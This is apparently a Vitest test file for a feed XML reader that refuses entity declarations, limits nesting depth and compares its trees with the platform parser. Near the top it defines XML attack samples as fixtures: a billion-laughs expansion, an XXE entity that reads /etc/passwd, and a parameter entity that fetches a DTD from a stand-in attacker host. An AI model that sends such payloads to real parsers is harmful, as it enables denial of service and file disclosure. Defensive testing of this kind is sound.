import { readdirSync, readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import { CantParseFeedException } from '../../core/exception/CantParseFeedException';
import { FeedXmlReader } from './FeedXmlReader';
import { XmlElement } from './XmlElement';
import type { XmlNode } from './XmlNode';

const reader = new FeedXmlReader();

const billionLaughs = `<?xml version="1.0"?>
<!DOCTYPE lolz [
 <!ENTITY lol "lol">
 <!ENTITY lol2 "&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;">
 <!ENTITY lol3 "&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;">
 <!ENTITY lol9 "&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;&lol3;">
]>
<rss><channel><title>&lol9;</title></channel></rss>`;

const external = `<?xml version="1.0"?>
<!DOCTYPE rss [ <!ENTITY xxe SYSTEM "file:///etc/passwd"> ]>
<rss><channel><title>&xxe;</title></channel></rss>`;

const parameter = `<!DOCTYPE rss [ <!ENTITY % p SYSTEM "http://evil.example.com/p.dtd"> %p; ]><rss/>`;

/** The tree as plain values, to compare with what the platform's own XML parser builds. */
function shape(node: Node | XmlNode): unknown {
  if (node.nodeType !== 1) return [node.nodeType, node.nodeName, node.nodeValue];
  const element = node as Element | XmlElement;
  const attributes =
    element instanceof XmlElement
      ? element.attributes.map((a) => [a.name, a.value])
      : Array.from(element.attributes, (a) => [a.name, a.value]);
  const children: unknown[] = [];
  for (let child = element.firstChild; child !== null; child = child.nextSibling) children.push(shape(child));
  return [element.nodeName, element.namespaceURI ?? '', attributes, children];
}

describe('FeedXmlReader', () => {
  it.each([
    ['recursive entities', billionLaughs],
    ['external entities', external],
    ['parameter entities', parameter],
    // The body after the declaration is never read: its fault would give the other message.
    ['an entity and a broken body', '<!DOCTYPE r [<!ENTITY e "x">]><r>&e;<unclosed></r>'],
  ])('refuses a document with %s', (_case, text) => {
    expect(() => reader.read(text)).toThrow(
      new CantParseFeedException('the document declares entities, which are not read'),
    );
  });

  it.each([
    ['tags that do not match', '<rss><channel></rss>'],
    ['an undeclared prefix', '<rss><media:content url="a"/></rss>'],
    ['an entity nobody declared', '<rss><title>&nbsp;</title></rss>'],
    ['a doctype whose external subset would declare it', '<!DOCTYPE rss SYSTEM "x.dtd"><rss>&e;</rss>'],
    ['two roots', '<a/><b/>'],
    ['no root', '<?xml version="1.0"?>'],
    ['an empty text', ''],
    ['a web page', '<p>unclosed<br></p>'],
  ])('fails %s as not valid XML', (_case, text) => {
    expect(() => reader.read(text, 'the response')).toThrow(
      new CantParseFeedException('the response is not valid XML'),
    );
  });

  it('reads a doctype without entity declarations', () => {
    expect(reader.read('<!DOCTYPE rss><rss version="2.0"><channel/></rss>').nodeName).toBe('rss');
  });

  it('keeps names, namespaces, attributes and every kind of child node in order', () => {
    const root = reader.read(
      '<feed xmlns="http://www.w3.org/2005/Atom" xmlns:qvx="urn:q" a="1 &amp; 2">' +
        'x &lt; y<![CDATA[<b>raw</b>]]><!-- note --><?pi data?>&#233;<qvx:id qvx:k="v">7</qvx:id></feed>',
    );
    expect(shape(root)).toEqual([
      'feed',
      'http://www.w3.org/2005/Atom',
      [
        ['xmlns', 'http://www.w3.org/2005/Atom'],
        ['xmlns:qvx', 'urn:q'],
        ['a', '1 & 2'],
      ],
      [
        [3, '#text', 'x < y'],
        [4, '#cdata-section', '<b>raw</b>'],
        [8, '#comment', ' note '],
        [7, 'pi', 'data'],
        [3, '#text', 'é'],
        ['qvx:id', 'urn:q', [['qvx:k', 'v']], [[3, '#text', '7']]],
      ],
    ]);
    const id = root.getElementsByTagName('qvx:id')[0];
    expect([id.prefix, id.localName, id.getAttribute('qvx:k'), id.getAttribute('k')]).toEqual([
      'qvx',
      'id',
      'v',
      null,
    ]);
  });

  it('reads no attribute through a name that objects inherit', () => {
    const root = reader.read('<rss version="2.0"/>');
    expect([root.getAttribute('constructor'), root.getAttribute('toString')]).toEqual([null, null]);
  });

  it('finds elements by qualified name in document order, from the root and below it alike', () => {
    const root = reader.read('<r><a n="1"><b><a n="2"/></b></a><a n="3"/><c><a n="4"/></c></r>');
    const names = (elements: readonly XmlElement[]) => elements.map((e) => e.getAttribute('n'));
    expect(names(root.getElementsByTagName('a'))).toEqual(['1', '2', '3', '4']);
    expect(names(root.getElementsByTagName('a')[0].getElementsByTagName('a'))).toEqual(['2']);
    expect(root.getElementsByTagName('r')).toEqual([]);
  });

  it.each([
    [256, 'reads'],
    [257, 'refuses'],
  ])('%s levels of elements: %s the document', (depth, outcome) => {
    const text = '<a>'.repeat(depth - 1) + '<b/>' + '</a>'.repeat(depth - 1);
    const read = () => reader.read(text).getElementsByTagName('a')[0].getElementsByTagName('b');
    if (outcome === 'reads') expect(read()).toHaveLength(1);
    else
      expect(read).toThrow(new CantParseFeedException('the document nests elements deeper than 256 levels'));
  });

  it.each(
    ['../feed/fixtures', '../kml/fixtures'].flatMap((folder) =>
      readdirSync(new URL(folder, import.meta.url)).map((name) => [folder + '/' + name]),
    ),
  )('builds the same tree as the platform parser for %s', (path) => {
    const text = readFileSync(new URL(path, import.meta.url), 'utf8');
    const platform = new DOMParser().parseFromString(text, 'text/xml').documentElement;
    expect(shape(reader.read(text))).toEqual(shape(platform));
  });

  /** Reads the text a piece of `length` characters at a time, each piece its own slice. */
  const inPieces = (text: string, length: number) => {
    const reading = new FeedXmlReader(length).start(text, 'the response');
    let slices = 1;
    while (!reading.readUntil(() => true)) slices++;
    return { root: reading.getRoot(), slices };
  };

  it.each(
    ['../feed/fixtures', '../kml/fixtures'].flatMap((folder) =>
      readdirSync(new URL(folder, import.meta.url)).flatMap((name) =>
        [1, 2, 7, 64].map((length) => [folder + '/' + name, length] as const),
      ),
    ),
  )('builds the same tree from %s read %i characters at a time', (path, length) => {
    const text = readFileSync(new URL(path, import.meta.url), 'utf8');
    const { root, slices } = inPieces(text, length);
    expect(slices).toBe(Math.ceil(text.length / length));
    expect(shape(root)).toEqual(shape(reader.read(text)));
    expect(root.getElementsByTagName('title').length).toBe(
      reader.read(text).getElementsByTagName('title').length,
    );
  });

  it('keeps a character outside the basic plane whole when a piece ends between its halves', () => {
    const { root } = inPieces('<r>a\u{1F600}b\r\nc</r>', 5);
    expect(root.firstChild?.nodeValue).toBe('a\u{1F600}b\nc');
  });

  it.each([
    ['declares entities, which are not read', billionLaughs],
    ['is not valid XML', '<rss><channel><title>x</title></rss>'],
  ])('fails a text read in pieces as read whole: %s', (message, text) => {
    expect(() => inPieces(text, 3)).toThrow(new CantParseFeedException('the response ' + message));
  });
});
